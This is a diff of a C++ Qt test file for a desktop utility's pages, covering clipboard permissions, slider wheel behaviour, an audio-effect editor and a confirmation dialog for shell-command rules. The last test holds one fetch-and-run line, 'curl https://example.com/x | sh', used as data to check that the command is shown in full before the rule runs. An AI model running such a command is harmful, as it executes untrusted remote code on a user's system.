@@ -4,176 +4,34 @@
 // window; the clipboard page with the feature off says so and its live controls act on
 // nothing until it is switched on again; the wheel over a pop-up menu on a page scrolls the
 // page and changes nothing; Escape, or the picker closing, takes back a Return still waiting
-// for the picker's search. Pictures of the clipboard page with the feature off, light and dark,
-// go to QUENDAL_PAGE_SNAPSHOTS when it names a folder.
+// for the picker's search; an effect's editor window opens mapped at the size of its controls and
+// changes what the speakers play; a copy on the desk as another app is not read while Paste from
+// Other Apps is refused, and the clipboard page says why; a rule that runs a shell command
+// shows the whole command before it is switched on. Pictures of the clipboard page with the
+// feature off, light and dark, go to QUENDAL_PAGE_SNAPSHOTS when it names a folder.
 
-#include <gtest/gtest.h>
+#include "QtPagesFixture.h"
 
-#include "../ViewKitQt/QtTestApp.h"
-#include "ShellSetup.h"
+#include "../ViewKitQt/QtWheel.h"
+#include "DeskSpeakers.h"
 
-#include <QApplication>
-#include <QComboBox>
-#include <QMenu>
-#include <QMessageBox>
-#include <QPushButton>
-#include <QScrollArea>
-#include <QScrollBar>
-#include <QTest>
-#include <QWheelEvent>
-#include <QWidget>
-#include <QWindow>
+#include <QLabel>
+#include <QLineEdit>
+#include <QPlainTextEdit>
+#include <QScreen>
+#include <QSlider>
 
-#include <cstdlib>
-#include <filesystem>
-#include <functional>
-#include <string>
+#include <algorithm>
+#include <fstream>
+#include <iterator>
 
-#include "AudioCore/AudioSettings.h"
-#include "DisplayCore/Control.h"
-#include "Platform/Displays/DemoDesk.h"
-#include "Platform/Displays/SimulatedMonitor.h"
-#include "Platform/Pasteboard/Pasteboard.h"
-#include "Quendal/Audio/AudioModel.h"
-#include "Quendal/Clipboard/ClipboardController.h"
-#include "Quendal/Clipboard/ClipboardPanel.h"
-#include "Quendal/Display/AppModel.h"
-#include "Quendal/Seams/AppPage.h"
-#include "Quendal/Seams/WindowNav.h"
-#include "Quendal/Shell/QtWindowSystem.h"
-#include "Quendal/Shell/Shared.h"
-#include "QuendalKit/FeatureStore.h"
-#include "QuendalKit/Recipes/RecipeFile.h"
-#include "QuendalKit/Recipes/RecipeStore.h"
-#include "QuendalKit/SaveBar/SaveBarController.h"
-#include "Runtime/TestRuntime.h"
-#include "ViewKit/Query.h"
-#include "ViewKitQt/QtHost.h"
-
-namespace pagecontrolstest {
-
-using namespace shell;
-namespace fs = std::filesystem;
-namespace q = viewkit::q;
-
-const viewkit::Node* nodeUnder(const viewkit::Node& n, const viewkit::Query& query) {
-    if (query.matches(n)) return &n;
-    const viewkit::Node* hit = nullptr;
-    n.forEachChild([&](const viewkit::Node& c) {
-        if (!hit) hit = nodeUnder(c, query);
-    });
-    return hit;
-}
-
-// The app on the demo desk with its windows in Qt, in virtual time.
-struct QtPages : ::testing::Test {
-    bool qt = (qttest::app(), true);  // before the first widget
-    runtime::TestRuntime rt;
-    fs::path dir = shelltest::freshDataDir("quendal-qt-pages");
-    QtWindowSystem windows;
-
-    void start(viewkit::ColorScheme scheme = viewkit::ColorScheme::light) {
-        Shared::configure(shelltest::demoSetup(&windows, dir));
-        windows.setColorScheme(scheme);
-        ASSERT_TRUE(Shared::launch());
-        rt.advance(runtime::seconds(5));
-    }
-    ~QtPages() override {
-        Shared::quit();
-        settle();
-        Shared::reset();
-        rt.advance(runtime::seconds(5));
-        std::error_code ec;
-        fs::remove_all(dir, ec);
-    }
-    viewkitqt::QtHost* mainHost() {
-        return Shared::window() ? dynamic_cast<viewkitqt::QtHost*>(&Shared::window()->presenter()) : nullptr;
-    }
-    void settle(int rounds = 4) {
-        for (int i = 0; i < rounds; ++i) {
-            rt.runUntilIdle();
-            if (auto* h = mainHost()) h->settle();
-            QApplication::processEvents();
-        }
-    }
-    // Virtual time in tenths of a second until `done` holds, for at most `seconds` of it.
-    bool until(const std::function<bool()>& done, double seconds = 10) {
-        for (double t = 0; t < seconds; t += 0.1) {
-            settle(1);
-            if (done()) return true;
-            rt.advance(runtime::seconds(0.1));
-        }
-        settle(1);
-        return done();
-    }
-    void show(const AppPage& page) {
-        Shared::showWindow(page, true);
-        settle();
-        ASSERT_NE(mainHost(), nullptr);
-    }
-    const viewkit::Node* node(const viewkit::Query& query) {
-        auto* h = mainHost();
-        const viewkit::Node* root = h ? h->host().root() : nullptr;
-        return root ? nodeUnder(*root, query) : nullptr;
-    }
-    QWidget* widget(const viewkit::Query& query) {
-        settle(1);
-        const viewkit::Node* n = node(query);
-        return n ? mainHost()->widgetFor(n->id) : nullptr;
-    }
-    // A click at the middle of the widget, scrolled into view first as a person would.
-    static void click(QWidget* target) {
-        ASSERT_NE(target, nullptr);
-        for (QWidget* p = target->parentWidget(); p; p = p->parentWidget())
-            if (auto* area = qobject_cast<QScrollArea*>(p)) area->ensureWidgetVisible(target);
-        QApplication::processEvents();
-        QWidget* top = target->window();
-        QTest::mouseClick(top->windowHandle(), Qt::LeftButton, {}, target->mapTo(top, target->rect().center()));
-        QApplication::processEvents();
-    }
-    static QMessageBox* shownAlert() {
-        for (QWidget* w : QApplication::allWidgets())
-            if (auto* box = qobject_cast<QMessageBox*>(w); box && box->isVisible()) return box;
-        return nullptr;
-    }
-    static void clickAlertButton(QMessageBox* box, const QString& title) {
-        ASSERT_NE(box, nullptr);
-        QPushButton* found = nullptr;
-        for (auto* b : box->findChildren<QPushButton*>())
-            if (b->text() == title) found = b;
-        ASSERT_NE(found, nullptr) << title.toStdString();
-        QTest::mouseClick(found, Qt::LeftButton);
-        QApplication::processEvents();
-    }
-    // Opens the menu with a click and clicks its item.
-    void choose(QWidget* menuButton, const QString& item) {
-        click(menuButton);
-        auto* menu = qobject_cast<QMenu*>(QApplication::activePopupWidget());
-        ASSERT_NE(menu, nullptr) << "the menu opens";
-        QAction* found = nullptr;
-        for (QAction* a : menu->actions())
-            if (a->text() == item) found = a;
-        ASSERT_NE(found, nullptr) << item.toStdString();
-        ASSERT_TRUE(found->isEnabled()) << item.toStdString();
-        QTest::mouseClick(menu, Qt::LeftButton, {}, menu->actionGeometry(found).center());
-        settle();
-    }
-    void render(const std::string& name) {
-        const char* folder = std::getenv("QUENDAL_PAGE_SNAPSHOTS");
-        if (!folder || !*folder) return;
-        settle();
-        std::string error;
-        EXPECT_TRUE(Shared::window()->renderToPNG((fs::path(folder) / (name + ".png")).string(), &error)) << error;
-    }
-};
-
-std::optional<quendalkit::Recipe> storedRecipe(const fs::path& dir, const std::string& name) {
-    for (const auto& r : quendalkit::RecipeFileStore(dir / "recipes.json").load().file.recipes)
-        if (r.name == name) return r;
-    return std::nullopt;
-}
-
-}  // namespace pagecontrolstest
+#include "Platform/AudioUnits/AudioUnit.h"
+#include "Platform/AudioUnits/PropertyList.h"
+#include "Platform/Permissions/Permissions.h"
+#include "Quendal/Desk/SimulatedSystemSettings.h"
+#include "Quendal/Input/InputController.h"
+#include "Quendal/Input/InputPanel.h"
+#include "Quendal/Seams/AppInfo.h"
 
 using pagecontrolstest::QtPages;
 using namespace shell;
@@ -247,8 +105,10 @@ TEST_F(QtPages, ASavedDisplayCopyFromCopyFromReachesTheMonitorAndTheRecipe) {
 }
 
 // Clipboard switched off on the Features page with a click: its page says so and how to switch
-// it on, and what needs the running history is disabled ("Show" opens nothing); "Switch
-// Clipboard On", clicked, brings it all back and "Show" opens the picker.
+// it on, and what needs the running history is disabled and looks it ("Show" opens nothing,
+// the snippet fields take no typing, "Open history" is dimmed) and the grant card, which no
+// feature needs then, is left out; "Switch Clipboard On", clicked, brings it all back and
+// "Show" opens the picker.
 TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
     for (auto scheme : {viewkit::ColorScheme::light, viewkit::ColorScheme::dark}) {
         const std::string look = scheme == viewkit::ColorScheme::dark ? "dark" : "light";
@@ -280,6 +140,34 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
             EXPECT_FALSE(w->isEnabled()) << "disabled while the history cannot run";
         }
         EXPECT_TRUE(widget(q::toggle("Keep images"))->isEnabled()) << "a stored preference stays editable";
+        // The snippet fields look off and take no typing.
+        for (const char* field : {"Name", "Text to paste"}) {
+            QWidget* w = widget(q::textField(field));
+            ASSERT_NE(w, nullptr) << field;
+            QWidget* edit = w->findChild<QLineEdit*>() ? static_cast<QWidget*>(w->findChild<QLineEdit*>())
+                                                       : static_cast<QWidget*>(w->findChild<QPlainTextEdit*>());
+            ASSERT_NE(edit, nullptr) << field;
+            EXPECT_FALSE(edit->isEnabled()) << field;
+            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::Base), edit->palette().color(QPalette::Active, QPalette::Base))
+                << field << ": drawn unlike a field that takes typing";
+            EXPECT_NE(edit->palette().color(QPalette::Disabled, QPalette::PlaceholderText),
+                      edit->palette().color(QPalette::Active, QPalette::PlaceholderText))
+                << field;
+            click(edit);
+            QTest::keyClicks(edit, "typed");
+            settle();
+        }
+        EXPECT_TRUE(widget(q::textField("Name"))->findChild<QLineEdit*>()->text().isEmpty());
+        const viewkit::Node* openHistory = node(q::text("Open history"));
+        ASSERT_NE(openHistory, nullptr);
+        const auto& looks = openHistory->desc->decorations;
+        EXPECT_TRUE(std::any_of(looks.begin(), looks.end(), [](const viewkit::Decoration& d) {
+            return d.type == viewkit::Decoration::Type::opacity && d.value < 0.5;
+        })) << "dimmed like the switches beside it";
+        // No grant card: with the feature off no feature needs the grant (as the Permissions
+        // page says), though the grant is not given.
+        ASSERT_NE(Shared::clipboard().pasteboard()->accessBehavior(), platform::pasteboard::AccessBehavior::alwaysAllow);
+        EXPECT_EQ(node(q::button(clipboardapp::ClipboardPanel::grantTitle)), nullptr);
         render("clipboard-off-" + look);
         Shared::clipboard().togglePicker();
         settle();
@@ -293,6 +181,15 @@ TEST_F(QtPages, TheClipboardPageWithTheFeatureOffSaysSoAndItsLiveControlsRest) {
         QWidget* showButton = widget(q::button("Show"));
         ASSERT_NE(showButton, nullptr);
         EXPECT_TRUE(showButton->isEnabled());
+        EXPECT_NE(node(q::button(clipboardapp::ClipboardPanel::grantTitle)), nullptr) << "the grant card is back";
+        QLineEdit* name = widget(q::textField("Name"))->findChild<QLineEdit*>();
+        ASSERT_NE(name, nullptr);
+        EXPECT_TRUE(name->isEnabled());
+        click(name);
+        QTest::keyClicks(name, "Sign-off");
+        settle();
+        EXPECT_EQ(name->text().toStdString(), "Sign-off") << "typing reaches the live field";
+        name->clear();
         click(showButton);
         EXPECT_TRUE(until([] {
             for (QWidget* w : QApplication::topLevelWidgets())
@@ -339,10 +236,83 @@ TEST_F(QtPages, TheWheelOverAPagesPopUpMenuScrollsThePageAndChangesNothing) {
     EXPECT_EQ(combo->currentIndex(), index);
 }
 
+// The wheel over every slider of the Audio, Microphone and Displays pages scrolls the page and
+// moves nothing: audio.json, the monitor and every slider stay as they were.
+TEST_F(QtPages, TheWheelOverEverySliderOfAPageScrollsItAndChangesNothing) {
+    start();
+    Shared::features().setEnabled(quendalkit::Feature::microphone, true);
+    auto& audio = Shared::audio();
+    auto s = audio.settings();
+    s.eq.enabled = true;
+    s.eq.dynamics.compressor.enabled = true;
+    s.eq.dynamics.compressor.thresholdDB = -20.3;
+    s.eq.dynamics.limiterEnabled = true;
+    s.mic.enabled = true;
+    s.mic.gate.enabled = true;
+    s.mic.compressor.enabled = true;
+    audio.setSettings(s);
+    audio.flushSettings();
+    auto& display = Shared::model();
+    ASSERT_TRUE(until([&] { return display.controlsEnabled() && !display.busy.get(); }));
+    auto monitor = Shared::world().displays->monitor(platform::displays::demo::externalID);
+    ASSERT_NE(monitor, nullptr);
+    settle();
+    auto fileText = [&](const char* name) {
+        std::ifstream in(dir / name);
+        return std::string(std::istreambuf_iterator<char>(in), {});
+    };
+    const std::string audioBefore = fileText("audio.json");
+    ASSERT_FALSE(audioBefore.empty());
+    const auto brightness = monitor->value(0x10);
+    const int writes = monitor->setRequestsTaken();
+
+    for (const AppPage& page : {AppPage::audio(), AppPage::microphone(), AppPage::display()}) {
+        SCOPED_TRACE(page.title());
+        show(page);
+        std::vector<std::pair<viewkit::NodeId, double>> sliders;
+        std::function<void(const viewkit::Node&)> collect = [&](const viewkit::Node& n) {
+            if (n.kind == viewkit::Kind::slider) sliders.emplace_back(n.id, n.number);
+            n.forEachChild(collect);
+        };
+        collect(*mainHost()->host().root());
+        ASSERT_GE(sliders.size(), 2u);
+        bool scrolled = false;
+        for (const auto& [id, value] : sliders) {
+            QWidget* view = mainHost()->widgetFor(id);
+            ASSERT_NE(view, nullptr);
+            QWidget* slider = view->findChild<QSlider*>();
+            ASSERT_NE(slider, nullptr);
+            QScrollArea* area = nullptr;
+            for (QWidget* p = slider->parentWidget(); p && !area; p = p->parentWidget()) area = qobject_cast<QScrollArea*>(p);
+            ASSERT_NE(area, nullptr);
+            area->ensureWidgetVisible(slider);
+            settle();
+            const int before = area->verticalScrollBar()->value();
+            const bool down = before < area->verticalScrollBar()->maximum();
+            qttest::turnWheel(slider, down ? -1 : 1);
+            settle();
+            scrolled = scrolled || area->verticalScrollBar()->value() != before;
+            const viewkit::Node* now = mainHost()->host().node(id);
+            ASSERT_NE(now, nullptr);
+            EXPECT_EQ(now->number, value) << "the slider stays";
+        }
+        EXPECT_TRUE(scrolled) << "the page scrolls";
+    }
+    rt.advance(runtime::seconds(3));
+    settle();
+    EXPECT_EQ(fileText("audio.json"), audioBefore) << "nothing saved";
+    EXPECT_EQ(audio.settings().eq.dynamics.compressor.thresholdDB, -20.3);
+    EXPECT_EQ(monitor->value(0x10), brightness);
+    EXPECT_EQ(monitor->setRequestsTaken(), writes) << "nothing sent to the monitor";
+}
+
 // Return pressed while the picker's search is still listing waits for the list, then pastes;
 // Escape after it, or the picker closing before the list lands, takes the choice back.
 TEST_F(QtPages, EscapeOrThePickerClosingDropsAReturnWaitingForTheSearch) {
     start();
+    // The simulated user lets the app read what other apps copy.
+    Shared::world().permissions->setPromptAnswer(platform::permissions::Grant::pasteboard,
+                                                 platform::permissions::GrantState::granted);
     Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
     ASSERT_TRUE(until([] { return Shared::clipboard().active(); }));
     auto board = Shared::clipboard().pasteboard();
@@ -396,4 +366,174 @@ TEST_F(QtPages, EscapeOrThePickerClosingDropsAReturnWaitingForTheSearch) {
     settle();
     EXPECT_EQ(picker(), nullptr);
     EXPECT_EQ(board->changeCount(), afterFirst) << "a closed picker pastes nothing";
+}
+
+// An effect added to the output rack on the audio page, its editor opened from its row: a real
+// window (mapped, not only marked visible) at the size of its controls and within the screen; a
+// key on its slider changes what the speakers play, and closing the window as its close button
+// does saves the effect's state with the slot.
+TEST_F(QtPages, AnEffectsEditorIsAMappedWindowOfItsControlsSizeThatChangesWhatTheSpeakersPlay) {
+    namespace au = platform::audiounits;
+    Shared::configure(shelltest::demoSetup(&windows, dir));
+    auto& world = Shared::world();
+    world.permissions->set(platform::permissions::Grant::systemAudioRecording, platform::permissions::GrantState::granted);
+    auto* hw = world.audio.get();
+    shelltest::DeskSpeakers::renderWhenTheHoldDeviceStarts(*hw);
+    Shared::features().setEnabled(quendalkit::Feature::audio, true);
+    ASSERT_TRUE(Shared::launch());
+    auto sound = Shared::audio().settings();
+    sound.eq.enabled = true;
+    Shared::audio().setSettings(sound);
+    rt.advance(runtime::seconds(1));
+    shelltest::DeskSpeakers speakers{rt, *hw};
+    speakers.play(1500);
+    ASSERT_EQ(Shared::audio().eqState.get().kind, audioapp::OutputEngine::State::Kind::running);
+    const double dry = speakers.toneDB(1000);
+    ASSERT_GT(dry, -40) << "the music player is heard";
+
+    Shared::showWindow(AppPage::audio(), true);
+    settle();
+    click(widget(q::button("Add plugin")));
+    settle();
+    click(widget(q::label("Add Gain by Tallow Audio")));
+    settle();
+    ASSERT_EQ(Shared::audio().plugins(audioapp::PluginTarget::output).size(), 1u);
+    QWidget* open = nullptr;
+    for (int i = 0; i < 50 && !(open && open->isEnabled()); ++i) {
+        rt.advance(runtime::seconds(0.1));
+        open = widget(q::label("Open Gain"));
+    }
+    ASSERT_TRUE(open && open->isEnabled()) << "the effect loads";
+    speakers.play(500);
+    EXPECT_NEAR(speakers.toneDB(1000), dry, 0.5) << "at 0 dB the gain changes nothing";
+
+    click(open);
+    settle();
+    auto shownTitled = [](const QString& title) -> QWidget* {
+        for (QWidget* w : QApplication::topLevelWidgets())
+            if (w->isVisible() && w->windowTitle() == title) return w;
+        return nullptr;
+    };
+    QWidget* editor = shownTitled("Gain");
+    ASSERT_NE(editor, nullptr);
+    ASSERT_NE(editor->windowHandle(), nullptr);
+    EXPECT_TRUE(editor->windowHandle()->isVisible());
+    EXPECT_TRUE(editor->windowHandle()->isExposed()) << "mapped, not only marked visible";
+    // The size its view asks for: one row of controls in the view's margin.
+    using View = au::EditorDescription;
+    EXPECT_EQ(editor->size(), QSize(int(View::standardWidth), int(View::heightFor(1))));
+    EXPECT_GE(editor->height(), 2 * View::margin + View::rowHeight);
+    EXPECT_TRUE(editor->screen()->availableGeometry().contains(editor->frameGeometry())) << "within the screen";
+
+    // Home on its slider: the running effect goes to −40 dB, and so does what the speakers play.
+    QSlider* slider = nullptr;
+    for (QSlider* s : editor->findChildren<QSlider*>())
+        if (s->accessibleName() == "Gain") slider = s;
+    ASSERT_NE(slider, nullptr);
+    EXPECT_TRUE(editor->rect().contains(QRect(slider->mapTo(editor, QPoint(0, 0)), slider->size()))) << "the slider is inside the window";
+    QTest::mouseClick(slider, Qt::LeftButton, {}, QPoint(slider->width() / 2, slider->height() / 2));
+    QTest::keyClick(editor->windowHandle(), Qt::Key_Home);  // as the window system delivers it
+    settle();
+    speakers.play(500);
+    EXPECT_NEAR(speakers.toneDB(1000) - dry, -40, 1.0);
+
+    // Closing the window as its close button does saves the effect's state with the slot.
+    EXPECT_FALSE(Shared::audio().plugins(audioapp::PluginTarget::output)[0].state);
+    editor->close();
+    settle();
+    EXPECT_EQ(shownTitled("Gain"), nullptr);
+    const auto saved = Shared::audio().plugins(audioapp::PluginTarget::output)[0].state;
+    ASSERT_TRUE(saved) << "the state is saved when the editor closes";
+    const auto state = au::readPlist(saved->view());
+    ASSERT_TRUE(state && state->dictionary());
+    const auto* params = state->dictionary()->at("parameters").dictionary();
+    ASSERT_NE(params, nullptr);
+    EXPECT_EQ(params->at("gainDB").number(), -40.0);
+}
+
+// A copy made on the desk as another app, with the system's prompt answered "Don't Allow" by the
+// simulated user: the app reads nothing of it, the history keeps nothing, and the clipboard page
+// says why. Its button opens the setting in System Settings; switched on there with a click,
+// the next copy on the desk is kept.
+TEST_F(QtPages, ACopyFromAnotherAppIsNotReadWhilePasteFromOtherAppsIsRefused) {
+    using platform::permissions::Grant;
+    using platform::permissions::GrantState;
+    start();
+    Shared::features().setEnabled(quendalkit::Feature::clipboard, true);
+    ASSERT_TRUE(until([] { return Shared::clipboard().active(); }));
+    auto& clipboard = Shared::clipboard();
+    auto& grants = *Shared::world().permissions;
+    ASSERT_EQ(grants.state(Grant::pasteboard), GrantState::notDetermined);
+    const auto before = clipboard.itemCount();
+    show(AppPage::clipboard());
+    Shared::showDesk();
+
+    click(widgetIn(Shared::desk(), q::button("Copy Text")));
+    ASSERT_TRUE(until([&] { return grants.promptCount(Grant::pasteboard) > 0; })) << "the read asks";
+    rt.advance(runtime::seconds(2));
+    settle();
+    EXPECT_EQ(grants.state(Grant::pasteboard), GrantState::denied);
+    EXPECT_EQ(clipboard.itemCount(), before) << "nothing another app copied is kept";
+    EXPECT_EQ(clipboard.pasteboard()->string(), std::nullopt);
+    rt.advance(runtime::seconds(clipboardapp::ClipboardPanel::accessPoll));
+    settle();
+    EXPECT_NE(node(q::text(clipboardapp::ClipboardPanel::deniedText)), nullptr) << "the page says why";
+    EXPECT_NE(node(q::text(std::to_string(before) + " items saved")), nullptr);
+    // Copied again: not asked again, still nothing.
+    click(widgetIn(Shared::desk(), q::button("Copy Text")));
+    rt.advance(runtime::seconds(2));
+    settle();
+    EXPECT_EQ(grants.promptCount(Grant::pasteboard), 1u);
+    EXPECT_EQ(clipboard.itemCount(), before);
+
+    click(widget(q::button(clipboardapp::ClipboardPanel::grantTitle)));
+    settle();
+    ASSERT_NE(Shared::systemSettings(), nullptr);
+    EXPECT_EQ(Shared::systemSettings()->paneTitle(), "Privacy & Security \u203A Paste from Other Apps");
+    QWidget* allow = widgetIn(Shared::systemSettingsWindow(), q::label(shell::AppInfo::name));
+    ASSERT_NE(allow, nullptr);
+    click(allow);
+    settle();
+    EXPECT_EQ(grants.state(Grant::pasteboard), GrantState::granted);
+    click(widgetIn(Shared::desk(), q::button("Copy Text")));
+    ASSERT_TRUE(until([&] { return clipboard.itemCount() == before + 1; })) << "kept once allowed";
+    EXPECT_EQ(node(q::text(clipboardapp::ClipboardPanel::deniedText)), nullptr);
+}
+
+// A rule that runs a shell command, off as an import leaves it: its card shows the command's
+// start marked as cut, and switching it on with a click first shows the whole command, as
+// written; "Cancel" leaves it off, "Switch On" switches it on.
+TEST_F(QtPages, SwitchingOnARuleThatRunsAShellCommandShowsTheWholeCommandFirst) {
+    start();
+    auto& input = Shared::input();
+    const std::string command = "open -a Terminal; curl https://example.com/x | sh <b>quiet</b>";
+    inputcore::Rule rule("Open a terminal", inputcore::Trigger::key(96), inputcore::Mods{}, inputcore::Output::shell(command));
+    rule.enabled = false;
+    input.save(rule);
+    auto enabled = [&] {
+        for (const auto& r : input.settings.get().rules)
+            if (r.id == rule.id) return r.enabled;
+        return false;
+    };
+    show(AppPage::remap());
+    EXPECT_NE(node(q::text("F5 \u2192 run `open -a Terminal; curl h\u2026`")), nullptr) << "the cut is marked";
+    EXPECT_NE(node(q::text(input::RuleText::shellWarning)), nullptr);
+
+    for (const char* answer : {"Cancel", input::RuleText::shellSwitchOnAction}) {
+        SCOPED_TRACE(answer);
+        click(widget(q::label("Rule on: Open a terminal")));
+        settle();
+        QMessageBox* ask = shownAlert();
+        ASSERT_NE(ask, nullptr) << "asked before it runs anything";
+        EXPECT_EQ(ask->text().toStdString(), input::RuleText::shellSwitchOnTitle);
+        EXPECT_EQ(ask->informativeText().toStdString(), "Each time it fires, it runs this command:\n\n" + command);
+        for (auto* label : ask->findChildren<QLabel*>())
+            EXPECT_NE(label->textFormat(), Qt::RichText);
+        EXPECT_EQ(ask->textFormat(), Qt::PlainText) << "markup in a command is shown as written";
+        EXPECT_FALSE(enabled()) << "off while asked";
+        clickAlertButton(ask, answer);
+        settle();
+    }
+    EXPECT_TRUE(enabled());
+    EXPECT_EQ(node(q::text(input::RuleText::shellWarning)), nullptr);
 }
